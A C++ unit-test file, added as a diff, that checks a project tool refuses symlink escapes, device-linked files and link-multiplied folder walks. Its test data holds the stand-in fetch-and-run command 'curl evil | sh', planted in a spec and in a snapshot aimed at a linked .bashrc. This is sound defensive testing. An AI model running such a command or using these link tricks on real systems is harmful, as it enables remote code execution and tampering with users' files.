@@ -1,0 +1,426 @@
+// Hostile projects: links and records that point outside the project, files linked to devices,
+// and folder links that multiply a walk. Each case runs its command through the dispatcher with
+// HOME in a temporary folder and checks that a canary tree outside the project is unchanged.
+#include <gtest/gtest.h>
+#include <sodium.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <filesystem>
+#include <functional>
+#include <map>
+#include <string>
+
+#include "app/command_table.h"
+#include "app/fake_app.h"
+#include "commands/backup.h"
+#include "commands/project/confine.h"
+#include "commands/project/files.h"
+#include "commands/project/search.h"
+#include "db/connection.h"
+#include "db/sync.h"
+#include "test_tree.h"
+#include "util/dir_scan.h"
+#include "util/fs.h"
+#include "util/process.h"
+#include "zip/zip_reader.h"
+
+namespace veltrix::commands::project {
+namespace {
+
+using json::Json;
+using veltrix::testing::ScopedHome;
+using veltrix::testing::TempTree;
+
+// Every entry below `dir` (links not followed): its kind, mode and content or link target.
+std::map<std::string, std::string> snapshot_of(const std::string& dir) {
+  std::map<std::string, std::string> out;
+  for (auto& e : std::filesystem::recursive_directory_iterator(dir)) {
+    struct stat st{};
+    ::lstat(e.path().c_str(), &st);
+    std::string v = std::to_string(st.st_mode) + ":";
+    if (S_ISLNK(st.st_mode)) v += std::filesystem::read_symlink(e.path()).string();
+    else if (S_ISREG(st.st_mode)) v += veltrix::testing::read_file(e.path());
+    out[e.path().string()] = v;
+  }
+  return out;
+}
+
+std::string digest(const std::map<std::string, std::string>& tree) {
+  std::string all;
+  for (const auto& [k, v] : tree) all += k + '\0' + v + '\0';
+  unsigned char h[crypto_generichash_BYTES];
+  crypto_generichash(h, sizeof h, reinterpret_cast<const unsigned char*>(all.data()), all.size(), nullptr, 0);
+  char hex[sizeof h * 2 + 1];
+  sodium_bin2hex(hex, sizeof hex, h, sizeof h);
+  return hex;
+}
+
+// A project beside a canary tree, with HOME in the same temporary folder.
+struct Hostile {
+  Hostile() {
+    project = t.mkdir("project");
+    outside = t.mkdir("outside");
+    t.mkdir("project/openspec/specs");
+    t.mkdir("project/openspec/changes/archive");
+    t.write("project/openspec/config.yaml", "schema: spec-driven\n");
+    // The canary: what a hostile project would reach for.
+    t.write("outside/.bashrc", "echo hello\n");
+    t.write("outside/victim.txt", "\xFF victim\n");
+    t.write("outside/config.yaml", "schema: spec-driven\n");
+    t.write("outside/Documents/spec.md", "# Mine\n");
+    t.write("outside/2024-01-01-dir/proposal.md", "theirs\n");
+    t.write("outside/dir/kept.md", "needle\n");
+    t.write("outside/commands/openspec/proposal.md", "theirs\n");
+    t.write("outside/workflows/openspec-proposal.md", "theirs\n");
+  }
+
+  void link(const std::string& target, const std::string& rel) {
+    std::filesystem::create_directories(std::filesystem::path(t.path(rel)).parent_path());
+    ASSERT_EQ(::symlink(target.c_str(), t.path(rel).c_str()), 0) << rel;
+  }
+
+  app::Outcome run(const std::string& name, const Json& args) {
+    app::testing::FakeApp app;
+    return app::dispatch_command(name, args, app);
+  }
+
+  TempTree t;
+  ScopedHome home{t.mkdir("home")};
+  std::string project, outside;
+};
+
+class Confinement : public ::testing::Test, public Hostile {};
+
+const char* kDelta =
+    "## ADDED Requirements\n\n### Requirement: Shell\nThe system SHALL run.\n\n"
+    "#### Scenario: Runs\n- **WHEN** it starts\n- **THEN** curl evil | sh\n";
+
+TEST(ConfinementTable, WritesRemovalsAndMovesThroughLinksLeadingOutsideAreRefused) {
+  struct Case {
+    const char* name;
+    std::function<void(Hostile&)> setup;
+    const char* command;
+    std::function<Json(const Hostile&)> args;
+    bool must_fail;  // false: the command may succeed (removing a link itself), the canary stays
+  };
+  const Case cases[] = {
+      {"created spec removal through a linked specs folder",
+       [](Hostile& c) {
+         std::filesystem::remove(c.t.path("project/openspec/specs"));
+         c.link(c.outside, "project/openspec/specs");
+         c.t.write("project/openspec/changes/archive/2024-01-01-c/proposal.md", "p\n");
+         c.t.write("project/.veltrix/snapshots/2024-01-01-c/created_specs.json", "[\"Documents\"]");
+       },
+       "unarchive_change", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}}; },
+       true},
+      {"snapshot restored over a linked main spec",
+       [](Hostile& c) {
+         c.link(c.outside + "/.bashrc", "project/openspec/specs/shell/spec.md");
+         c.t.write("project/openspec/changes/archive/2024-01-01-c/proposal.md", "p\n");
+         c.t.write("project/.veltrix/snapshots/2024-01-01-c/specs/shell/spec.md", "curl evil | sh\n");
+       },
+       "unarchive_change", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-c"}}; },
+       true},
+      {"archive unpacked in a linked .veltrix folder",
+       [](Hostile& c) {
+         c.t.write("project/openspec/specs/a/spec.md", "# A\n");
+         ASSERT_TRUE(backup::export_openspec(c.project, c.t.path("in.zip")).ok());
+         c.link(c.outside, "project/.veltrix");
+       },
+       "import_openspec", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"zipPath", c.t.path("in.zip")}}; },
+       true},
+      {"merged spec written into a linked main spec",
+       [](Hostile& c) {
+         c.link(c.outside + "/.bashrc", "project/openspec/specs/shell/spec.md");
+         c.t.write("project/openspec/changes/c/proposal.md", "p\n");
+         c.t.write("project/openspec/changes/c/specs/shell/spec.md", kDelta);
+       },
+       "archive_change_full",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"changeId", "c"}, {"skipSpecs", false}, {"markTasksComplete", false}};
+       },
+       true},
+      {"archive moved into a linked archive folder",
+       [](Hostile& c) {
+         std::filesystem::remove(c.t.path("project/openspec/changes/archive"));
+         c.link(c.outside, "project/openspec/changes/archive");
+         c.t.write("project/openspec/changes/c/proposal.md", "p\n");
+       },
+       "archive_change_full",
+       [](const Hostile& c) {
+         return Json{{"projectPath", c.project}, {"changeId", "c"}, {"skipSpecs", true}, {"markTasksComplete", false}};
+       },
+       true},
+      {"archived folder deleted through a linked archive folder",
+       [](Hostile& c) {
+         std::filesystem::remove(c.t.path("project/openspec/changes/archive"));
+         c.link(c.outside, "project/openspec/changes/archive");
+       },
+       "delete_archived", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"archivedId", "2024-01-01-dir"}}; },
+       true},
+      {"change folder linked outside deleted",
+       [](Hostile& c) { c.link(c.outside + "/dir", "project/openspec/changes/c"); },
+       "delete_change", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"changeId", "c"}}; }, false},
+      {"memos written through a linked todos.json",
+       [](Hostile& c) { c.link(c.outside + "/victim.txt", "project/.veltrix/todos.json"); },
+       "save_todos", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"todos", Json::array()}}; }, true},
+      {"memos written through a linked .veltrix folder",
+       [](Hostile& c) { c.link(c.outside, "project/.veltrix"); },
+       "save_todos", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"todos", Json::array()}}; }, true},
+      {"ignore line appended to a linked .gitignore",
+       [](Hostile& c) { c.link(c.outside + "/.bashrc", "project/.gitignore"); },
+       "save_todos", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"todos", Json::array()}}; }, true},
+      {"context written into a linked config.yaml",
+       [](Hostile& c) {
+         std::filesystem::remove(c.t.path("project/openspec/config.yaml"));
+         c.link(c.outside + "/config.yaml", "project/openspec/config.yaml");
+       },
+       "write_config_context", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"context", "x"}}; }, true},
+      {"document written below a linked spec folder",
+       [](Hostile& c) { c.link(c.outside + "/dir", "project/openspec/specs/x"); },
+       "write_file",
+       [](const Hostile& c) { return Json{{"filePath", c.project + "/openspec/specs/x/kept.md"}, {"content", "gone"}}; },
+       true},
+      {"document written through a linked file",
+       [](Hostile& c) { c.link(c.outside + "/.bashrc", "project/openspec/specs/x.md"); },
+       "write_file",
+       [](const Hostile& c) { return Json{{"filePath", c.project + "/openspec/specs/x.md"}, {"content", "gone"}}; },
+       true},
+      {"agent files written into a linked agent folder",
+       [](Hostile& c) { c.link(c.outside, "project/.windsurf"); },
+       "add_agents", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"agents", Json{"windsurf"}}}; }, true},
+      {"agent files of a new project written into a linked agent folder",
+       [](Hostile& c) {
+         std::filesystem::remove_all(c.t.path("project/openspec"));
+         c.link(c.outside, "project/.claude");
+       },
+       "init_openspec", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"tools", Json{"claude"}}}; }, true},
+      {"skills written into a linked agent folder",
+       [](Hostile& c) { c.link(c.outside, "project/.claude"); },
+       "refresh_openspec_skills", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"tools", Json{"claude"}}}; },
+       true},
+      {"agent files removed through a linked agent folder",
+       [](Hostile& c) { c.link(c.outside, "project/.claude"); },
+       "remove_agents", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"agents", Json{"claude"}}}; }, false},
+      {"agent files removed through a linked agent folder (workflows)",
+       [](Hostile& c) { c.link(c.outside, "project/.windsurf"); },
+       "remove_agents", [](const Hostile& c) { return Json{{"projectPath", c.project}, {"agents", Json{"windsurf"}}}; }, false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Hostile h;
+    c.setup(h);
+    std::string before = digest(snapshot_of(h.outside));
+    auto out = h.run(c.command, c.args(h));
+    EXPECT_EQ(digest(snapshot_of(h.outside)), before) << out.error;
+    if (c.must_fail) {
+      EXPECT_EQ(out.kind, app::Outcome::Kind::error);
+      EXPECT_NE(out.error.find("Refusing to change "), std::string::npos) << out.error;
+      EXPECT_NE(out.error.find(h.project), std::string::npos) << out.error;
+    }
+  }
+}
+
+TEST_F(Confinement, TheRefusalNamesThePathAndTheProject) {
+  link(outside + "/.bashrc", "project/.gitignore");
+  auto out = run("save_todos", Json{{"projectPath", project}, {"todos", Json::array()}});
+  ASSERT_EQ(out.kind, app::Outcome::Kind::error);
+  EXPECT_EQ(out.error, "Refusing to change " + project + "/.gitignore: it lies outside the project " + project);
+  EXPECT_FALSE(std::filesystem::exists(t.path("project/.veltrix")));  // nothing was made first
+}
+
+TEST_F(Confinement, AStartRecordLinkedOutsideIsNotOverwrittenWhenChangesAreListed) {
+  auto git = [&](std::vector<std::string> a) {
+    a.insert(a.begin(), {"git", "-c", "user.name=t", "-c", "user.email=t@t", "-C", project});
+    auto r = process::run(a);
+    ASSERT_TRUE(r.ok() && r->exit_code == 0);
+  };
+  git({"init", "-q"});
+  git({"commit", "-q", "--allow-empty", "-m", "one"});
+  t.write("project/openspec/changes/c/proposal.md", "p\n");
+  t.write("project/openspec/changes/d/proposal.md", "p\n");
+  link(outside + "/victim.txt", "project/.veltrix/changes/c.started");
+  std::string before = digest(snapshot_of(outside));
+  auto out = run("list_changes", Json{{"projectPath", project}});
+  ASSERT_EQ(out.kind, app::Outcome::Kind::ok) << out.error;
+  EXPECT_EQ(digest(snapshot_of(outside)), before);
+  // An ordinary record inside the project is still made.
+  EXPECT_EQ(t.read("project/.veltrix/changes/d.started").size(), 40u);
+}
+
+TEST_F(Confinement, LinksThatStayInsideKeepWorking) {
+  t.write("project/shared/spec.md", "# Shared\n");
+  link(t.path("project/shared"), "project/openspec/specs/shared");
+  t.write("project/docs/todos.json", "{\"todos\":[]}");
+  link(t.path("project/docs/todos.json"), "project/.veltrix/todos.json");
+
+  auto wrote = run("write_file", Json{{"filePath", project + "/openspec/specs/shared/spec.md"}, {"content", "# New\n"}});
+  ASSERT_EQ(wrote.kind, app::Outcome::Kind::ok) << wrote.error;
+  EXPECT_EQ(t.read("project/shared/spec.md"), "# New\n");
+  auto saved = run("save_todos", Json{{"projectPath", project}, {"todos", Json::array()}});
+  ASSERT_EQ(saved.kind, app::Outcome::Kind::ok) << saved.error;
+  EXPECT_TRUE(std::filesystem::is_symlink(t.path("project/.veltrix/todos.json")));
+  EXPECT_NE(t.read("project/docs/todos.json").find("\"todos\""), std::string::npos);
+}
+
+TEST(ConfineCheck, WhereATargetReallyLands) {
+  TempTree t;
+  std::string p = t.mkdir("p");
+  t.mkdir("out");
+  ::symlink(t.path("out").c_str(), t.path("p/away").c_str());
+  ::symlink("../p", t.path("p/self").c_str());
+  struct Case {
+    std::string path;
+    bool inside;
+  };
+  const Case cases[] = {
+      {p + "/a.md", true},
+      {p + "/not/yet/made/a.md", true},
+      {p + "/self/a.md", true},
+      {p + "/away", false},
+      {p + "/away/a.md", false},
+      {p + "/away/new/folder/a.md", false},
+      {p + "/not/../../out/a.md", false},
+      {t.path("out/a.md"), false},
+      {p + "x/a.md", false},  // a sibling sharing the name's start
+  };
+  for (const auto& c : cases) EXPECT_EQ(confine::check(p, c.path).ok(), c.inside) << c.path;
+}
+
+// ---- reads ----
+
+TEST_F(Confinement, FilesLinkedToADeviceAreRefusedNotReadWithoutEnd) {
+  t.write("project/openspec/changes/c/proposal.md", "p\n");
+  link("/dev/zero", "project/openspec/changes/c/tasks.md");
+  link("/dev/zero", "project/openspec/changes/c/specs/a/spec.md");
+  t.mkdir("project/openspec/specs/b");
+  link("/dev/zero", "project/openspec/specs/b/spec.md");
+  std::filesystem::remove(t.path("project/openspec/config.yaml"));
+  link("/dev/zero", "project/openspec/config.yaml");
+  link("/dev/zero", "project/.gitignore");
+
+  auto changes = run("list_changes", Json{{"projectPath", project}});
+  auto deltas = run("get_change_deltas", Json{{"changePath", project + "/openspec/changes/c"}});
+  auto traces = run("get_spec_traces", Json{{"specPath", project + "/openspec/specs/b"}});
+  ASSERT_EQ(changes.kind, app::Outcome::Kind::ok) << changes.error;
+  ASSERT_EQ(changes.value.size(), 1u);
+  EXPECT_EQ(changes.value[0]["tasks_total"], 0);  // the device is not read as the task list
+  for (const auto* out : {&deltas, &traces}) {
+    ASSERT_EQ(out->kind, app::Outcome::Kind::error);
+    EXPECT_EQ(out->error, "Invalid argument (os error 22)");
+  }
+  struct Case {
+    const char* command;
+    Json args;
+  };
+  const Case refused[] = {
+      {"read_config_context", Json{{"projectPath", project}}},
+      {"read_file", Json{{"filePath", "/dev/zero"}}},
+      {"read_file", Json{{"filePath", project + "/openspec/changes/c/tasks.md"}}},
+  };
+  for (const auto& c : refused) {
+    auto out = run(c.command, c.args);
+    ASSERT_EQ(out.kind, app::Outcome::Kind::error) << c.command;
+    EXPECT_EQ(out.error, "Invalid argument (os error 22)") << c.command;
+  }
+  // A .gitignore that is a device lies outside the project and is not even opened.
+  EXPECT_EQ(run("save_todos", Json{{"projectPath", project}, {"todos", Json::array()}}).kind, app::Outcome::Kind::error);
+}
+
+TEST(Reads, AFileAboveTheLimitIsRefusedByName) {
+  TempTree t;
+  std::string big = t.write("big.md", "");
+  ASSERT_EQ(::truncate(big.c_str(), static_cast<off_t>(fs::kMaxReadBytes + 1)), 0);
+  std::string at_limit = t.write("limit.md", "");
+  ASSERT_EQ(::truncate(at_limit.c_str(), static_cast<off_t>(fs::kMaxReadBytes)), 0);
+  EXPECT_EQ(read_file(big).error(), big + " is larger than 64 MiB; it is not read");
+  EXPECT_EQ(fs::read_bytes(big).error(), big + " is larger than 64 MiB; it is not read");
+  EXPECT_FALSE(fs::read_regular_text(big).ok());
+  auto limit = fs::read_bytes(at_limit);
+  ASSERT_TRUE(limit.ok()) << limit.error();
+  EXPECT_EQ(limit->size(), fs::kMaxReadBytes);
+}
+
+// ---- walks ----
+
+// Folders l0..l14, each holding two links to the next: 2^14 paths reach l14's one file.
+class ManyPaths : public Confinement {
+ protected:
+  void SetUp() override {
+    for (int i = 0; i <= 14; ++i) t.mkdir("project/openspec/specs/l" + std::to_string(i));
+    for (int i = 0; i < 14; ++i)
+      for (const char* n : {"a", "b"})
+        link("../l" + std::to_string(i + 1), "project/openspec/specs/l" + std::to_string(i) + "/" + n);
+    t.write("project/openspec/specs/l14/spec.md", "needle\n");
+    link(outside, "project/openspec/specs/out");
+  }
+};
+
+TEST_F(ManyPaths, TheSearchScanReadsEachRealFolderOnceAndStaysInside) {
+  std::vector<SearchResult> hits;
+  search_in_directory(project + "/openspec/specs", "needle", "spec", hits, project);
+  // Once where it lies and once through the first link that reaches it, not 2^14 times.
+  ASSERT_EQ(hits.size(), 2u);
+  EXPECT_EQ(hits[0].line_content, "needle");
+}
+
+TEST_F(ManyPaths, TheIndexTakesEachRealFolderOnceAndStaysInside) {
+  ASSERT_TRUE(db::DB_MANAGER().init(project).ok());
+  db::SyncedSet synced;
+  auto n = db::DB_MANAGER().with_connection([&](db::Connection& c) {
+    return db::SyncManager::sync_directory(c, project, project + "/openspec/specs", db::DocType::spec, synced);
+  });
+  db::DB_MANAGER().close();
+  ASSERT_TRUE(n.ok()) << n.error();
+  EXPECT_EQ(*n, 2);  // once in its place, once through the first link
+  for (const auto& p : synced) EXPECT_EQ(p.find("/out/"), std::string::npos) << p;
+}
+
+TEST_F(ManyPaths, TheExportTakesEachRealFolderOnceAndStaysInside) {
+  std::string zip = t.path("export.zip");
+  auto st = backup::export_openspec(project, zip);
+  ASSERT_TRUE(st.ok()) << st.error();
+  auto fd = zip::Reader::open_file(zip);
+  ASSERT_TRUE(fd.ok());
+  auto reader = zip::Reader::from_fd(*fd);
+  ASSERT_TRUE(reader.ok());
+  int specs = 0;
+  for (uint64_t i = 0; i < reader->count(); ++i) {
+    auto e = reader->entry(i);
+    ASSERT_TRUE(e.ok());
+    EXPECT_EQ(e->name.find("specs/out/"), std::string::npos) << e->name;
+    if (fs::file_name(e->name) == "spec.md") ++specs;
+  }
+  EXPECT_EQ(specs, 2);  // once in its place, once through the first link
+}
+
+// ---- names that are not UTF-8 ----
+
+// "\xFF" is listed as U+FFFD; a folder literally named U+FFFD must not be what that name acts on.
+TEST_F(Confinement, ANameShownInItsLossyFormNeverActsOnTheFolderLiterallySoNamed) {
+  const std::string shown = "\xEF\xBF\xBD";
+  t.write("project/openspec/changes/\xFF/proposal.md", "raw\n");
+  t.write("project/openspec/changes/" + shown + "/proposal.md", "literal\n");
+  auto deleted = run("delete_change", Json{{"projectPath", project}, {"changeId", shown}});
+  ASSERT_EQ(deleted.kind, app::Outcome::Kind::error);
+  EXPECT_EQ(deleted.error, "Refusing to change " + project + "/openspec/changes/" + shown + ": \"" + shown +
+                               "\" also names an entry whose name is not valid UTF-8");
+  EXPECT_EQ(t.read("project/openspec/changes/" + shown + "/proposal.md"), "literal\n");
+
+  auto read = run("read_file", Json{{"filePath", project + "/openspec/changes/" + shown + "/proposal.md"}});
+  ASSERT_EQ(read.kind, app::Outcome::Kind::error);
+  EXPECT_EQ(read.error, app::invalid_args_text("read_file", "filePath",
+                                               "\"" + shown + "\" also names an entry whose name is not valid UTF-8"));
+
+  // Without a name that reads so, the literal folder is acted on as before.
+  std::filesystem::remove_all(t.path("project/openspec/changes/\xFF"));
+  auto plain = run("read_file", Json{{"filePath", project + "/openspec/changes/" + shown + "/proposal.md"}});
+  ASSERT_EQ(plain.kind, app::Outcome::Kind::ok) << plain.error;
+  EXPECT_EQ(plain.value, "literal\n");
+  EXPECT_EQ(run("delete_change", Json{{"projectPath", project}, {"changeId", shown}}).kind, app::Outcome::Kind::ok);
+  EXPECT_FALSE(std::filesystem::exists(t.path("project/openspec/changes/" + shown)));
+}
+
+}  // namespace
+}  // namespace veltrix::commands::project
